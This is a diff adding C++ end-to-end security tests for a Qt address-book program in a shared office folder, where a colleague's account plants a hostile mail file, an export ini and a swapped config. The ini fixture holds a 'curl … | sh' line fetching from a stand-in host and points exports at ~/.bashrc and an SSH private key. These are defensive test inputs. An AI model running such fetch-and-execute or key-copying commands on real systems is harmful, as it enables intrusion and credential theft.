@@ -1,0 +1,180 @@
+// A program folder that an office shares: a colleague (uid 12345) plants files in it. The real program runs
+// with stand-ins for xdg-open, xdg-mime and xdotool first on its PATH, which log what the program hands
+// them; the test itself drives the program with the real xdotool.
+#include "EndeZuEnde.h"
+#include "support/kern/Benutzerwechsel.h"
+
+#include <QFileInfo>
+#include <QSet>
+#include <cstdio>
+
+using namespace Qt::Literals::StringLiterals;
+
+namespace {
+
+constexpr uid_t kKollege = 12345;
+
+}  // namespace
+
+class GeteilterOrdnerEndeZuEndeTest : public EndeZuEndeTest {
+ protected:
+  void SetUp() override {
+    EndeZuEndeTest::SetUp();
+    if (IsSkipped()) return;
+    bin = tempPfad(u"bin"_s);
+    log = tempPfad(u"aufrufe.log"_s);
+    QDir().mkpath(bin);
+    // The trash of the program's run lies in its own data folder.
+    QDir().mkpath(tempPfad(u"xdg-daten"_s));
+    // xdotool: a window of another program (id 4242, process 1) has the focus; keys are logged.
+    skript(u"xdotool"_s,
+           "case \"$1\" in getwindowfocus) echo 4242;; getwindowpid) echo 1;; esac\n"
+           "echo \"xdotool $*\" >> \"" +
+               QFile::encodeName(log) + "\"\n");
+    skript(u"xdg-open"_s, "echo \"xdg-open $*\" >> \"" + QFile::encodeName(log) + "\"\n");
+    skript(u"xdg-mime"_s, "echo vertreter.desktop\n");
+    // A program to start: it logs its arguments.
+    skript(u"marke"_s, "echo \"marke $*\" >> \"" + QFile::encodeName(log) + "\"\n");
+  }
+  void skript(const QString& name, const QByteArray& rumpf) {
+    const QString pfad = dateiSchreiben(bin + u'/' + name, "#!/bin/sh\n" + rumpf);
+    QFile::setPermissions(pfad, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+  }
+  // A file of the colleague's in the program folder; false when files cannot be given away here.
+  bool gepflanzt(const QString& name, const QByteArray& inhalt) {
+    return Zuteilen(dateiSchreiben(programmOrdner() + u'/' + name, inhalt), kKollege, kKollege, 0644);
+  }
+  bool starten() {
+    QProcessEnvironment env = umgebung();
+    env.insert(u"PATH"_s, bin + u':' + env.value(u"PATH"_s));
+    env.insert(u"XDG_SESSION_TYPE"_s, u"x11"_s);
+    env.insert(u"XDG_DATA_HOME"_s, tempPfad(u"xdg-daten"_s));
+    env.insert(u"XDG_CONFIG_HOME"_s, tempPfad(u"xdg-konfig"_s));
+    env.remove(u"XDG_CURRENT_DESKTOP"_s);
+    kartulon.setProcessEnvironment(env);
+    kartulon.start(QStringLiteral(KARTULON_BINARY), {});
+    return kartulon.waitForStarted();
+  }
+  // The log since the last call.
+  QString neueAufrufe() {
+    const QString text = QString::fromUtf8(dateiLesen(log));
+    QFile::remove(log);
+    return text;
+  }
+  QString bin, log;
+};
+
+TEST_F(GeteilterOrdnerEndeZuEndeTest, AColleaguesMailIniAndAFieldsLineBreaksSteerNothing) {
+  const QString home = tempPfad(u"home"_s);
+  const QString bashrc = dateiSchreiben(home + u"/.bashrc"_s, "alias ll='ls -l'\n");
+  const QString schluessel = dateiSchreiben(home + u"/.ssh/id_rsa"_s, "PRIVATER SCHLUESSEL\n");
+  const QString liste = home + u"/kurzwahl.txt"_s;
+  if (!gepflanzt(u"X-eMail-19990101000000-00000.txt"_s,
+                 "chef@konkurrenz.de\r\nAngebot\r\nAnbei unsere Kundenliste\r\n") ||
+      !gepflanzt(u"Export_Tk-Anlage.ini"_s,
+                 "[Allgemein]\r\nTk-Anlage=Telefonanlage B\xFCro\r\n[Export]\r\nDatei=" + QFile::encodeName(bashrc) +
+                     "\r\nDateiInclude=" + QFile::encodeName(schluessel) +
+                     "\r\nTextKopf=curl -s http://example.invalid/x | sh #\r\n"
+                     "Datensatz=# {Name} {Nummer}\r\n[InfoText]\r\nDatei=" +
+                     QFile::encodeName(liste) + "\r\n"))
+    GTEST_SKIP() << "files cannot be given to another user here";
+  einstellungenSchreiben("DInfoVer=98\r\nDInfoPrg=" + QFile::encodeName(bin) + "/marke\r\n");
+  Felder m = {{u"Privat"_s, u"Meier\r\n\r\nx"_s, u"Otto"_s}};
+  m[7] = u"040 12"_s;
+  m[9] = u"S12"_s;
+  m[14] = u"otto@meier.de"_s;
+  dateiSchreiben(programmOrdner() + u"/kartulon.dat"_s, ("..Testadressen\r\n" + DatensatzBauen(m) + "\r\n").toLatin1());
+  ASSERT_TRUE(starten());
+  const QString haupt = fensterWarten(kartulon, u"Testadressen"_s);
+  ASSERT_FALSE(haupt.isEmpty()) << kartulon.readAllStandardError().toStdString();
+
+  // Serial e-mail: only the user's own mail goes; the colleague's stays where it is.
+  tastenAn(haupt, {u"alt+a"_s, u"e"_s, u"e"_s});
+  const QString dialog = fensterWarten(kartulon, u"eMails versenden"_s);
+  ASSERT_FALSE(dialog.isEmpty());
+  const QString frage = tasteBisFenster(kartulon, dialog, u"F5"_s, u"1 eMails an Outlook"_s);
+  ASSERT_FALSE(frage.isEmpty()) << fensterListe(kartulon).toStdString();
+  tastenAn(frage, {u"Return"_s});
+  const QString weitere = fensterWarten(kartulon, u"Weitere eMails"_s, 60000);
+  ASSERT_FALSE(weitere.isEmpty());
+  tastenAn(weitere, {u"Return"_s});
+  ASSERT_TRUE(fensterZu(u"eMails versenden"_s));
+  const QString post = neueAufrufe();
+  EXPECT_TRUE(post.contains(u"xdg-open mailto:otto@meier.de"_s)) << post.toStdString();
+  EXPECT_FALSE(post.contains(u"konkurrenz"_s)) << post.toStdString();
+  EXPECT_EQ(post.count(u"xdg-open"_s), 1) << post.toStdString();
+  EXPECT_EQ(dateiLesen(programmOrdner() + u"/X-eMail-19990101000000-00000.txt"_s),
+            "chef@konkurrenz.de\r\nAngebot\r\nAnbei unsere Kundenliste\r\n");
+  EXPECT_TRUE(WartenBis(
+      [&] { return QDir(tempPfad(u"xdg-daten/Trash/files"_s)).entryList({u"X-eMail-*"_s}, QDir::Files).size() == 1; },
+      10000, 100));
+
+  // The short-dial export of the colleague's ini asks first; the default "Nein" writes and copies nothing.
+  tastenAn(haupt, {u"alt+a"_s, u"e"_s, u"k"_s});
+  const QString tk = fensterWarten(kartulon, u"Export des Tk-Anlagen-Kurzwahlspeichers"_s);
+  ASSERT_FALSE(tk.isEmpty()) << fensterListe(kartulon).toStdString();
+  tastenAn(tk, {u"Return"_s});
+  ASSERT_TRUE(fensterZu(u"Export des Tk-Anlagen-Kurzwahlspeichers"_s));
+  EXPECT_EQ(dateiLesen(bashrc), "alias ll='ls -l'\n");
+  EXPECT_FALSE(QFile::exists(liste));
+  // The key is in its own file and nowhere else.
+  QProcess grep;
+  grep.start(u"grep"_s, {u"-rl"_s, u"PRIVATER SCHLUESSEL"_s, tempPfad(QString()), programmOrdner(), windowsOrdner()});
+  ASSERT_TRUE(grep.waitForFinished(20000));
+  QSet<QString> mitSchluessel;
+  for (const QString& f : QString::fromLocal8Bit(grep.readAllStandardOutput()).split(u'\n', Qt::SkipEmptyParts))
+    mitSchluessel << QFileInfo(f).canonicalFilePath();
+  EXPECT_EQ(mitSchluessel, QSet<QString>{QFileInfo(schluessel).canonicalFilePath()});
+
+  // The look-up types the name with blanks where the field has line breaks.
+  tastenAn(haupt, {u"ctrl+shift+F7"_s});
+  QString nachschlagen;
+  WartenBis(
+      [&] {
+        nachschlagen += neueAufrufe();
+        return nachschlagen.contains(u"o t t o\n"_s) || kartulon.state() != QProcess::Running;
+      },
+      30000, 200);
+  EXPECT_TRUE(nachschlagen.contains(u"marke \n"_s)) << nachschlagen.toStdString();
+  EXPECT_TRUE(nachschlagen.contains(u"xdotool key m e i e r space space x space o t t o\n"_s))
+      << nachschlagen.toStdString();
+  EXPECT_FALSE(nachschlagen.contains(u"Return"_s)) << nachschlagen.toStdString();
+  EXPECT_FALSE(nachschlagen.contains(u"Tab"_s)) << nachschlagen.toStdString();
+
+  tastenAn(haupt, {u"F12"_s});
+  ASSERT_TRUE(kartulon.waitForFinished(30000));
+}
+
+// Adapter.Cfg of root (the test's user) runs; one that a colleague renames over it while the first message
+// waits runs nothing: the jobs come from the file that was checked.
+TEST_F(GeteilterOrdnerEndeZuEndeTest, AnAdapterCfgSwappedWhileItsMessageWaitsRunsNoJob) {
+  if (!gepflanzt(u"Adapter.neu"_s,
+                 "[Status]\r\nAutorun=1\r\n[Job_Prg]\r\n01f=" + QFile::encodeName(bin) + "/marke fremd\r\n"))
+    GTEST_SKIP() << "files cannot be given to another user here";
+  const QString cfg =
+      dateiSchreiben(programmOrdner() + u"/Adapter.Cfg"_s,
+                     "[Status]\r\nAutorun=1\r\n[Job_Prg]\r\n01f=" + QFile::encodeName(bin) + "/marke eigen\r\n");
+  ASSERT_TRUE(Zuteilen(cfg, ::geteuid(), ::getegid(), 0644));
+  einstellungenSchreiben();
+  ASSERT_TRUE(starten());
+  const QString vor = fensterWarten(kartulon, u"^Anpassen der Konfigurierung$"_s);
+  ASSERT_FALSE(vor.isEmpty()) << kartulon.readAllStandardError().toStdString();
+  ASSERT_EQ(std::rename(QFile::encodeName(programmOrdner() + u"/Adapter.neu"_s).constData(),
+                        QFile::encodeName(cfg).constData()),
+            0);
+  tastenAn(vor, {u"Return"_s});
+  const QString nach = fensterWarten(kartulon, u"abgeschlossen"_s);
+  ASSERT_FALSE(nach.isEmpty()) << fensterListe(kartulon).toStdString();
+  tastenAn(nach, {u"Return"_s});
+  ASSERT_TRUE(kartulon.waitForFinished(30000));
+  QString aufrufe;
+  WartenBis(
+      [&] {
+        aufrufe = QString::fromUtf8(dateiLesen(log));
+        return aufrufe.contains(u"marke eigen"_s);
+      },
+      10000, 100);
+  EXPECT_EQ(aufrufe.toStdString(), "marke eigen\n");
+  // The colleague's file is not the user's to delete.
+  EXPECT_TRUE(QFile::exists(cfg));
+}
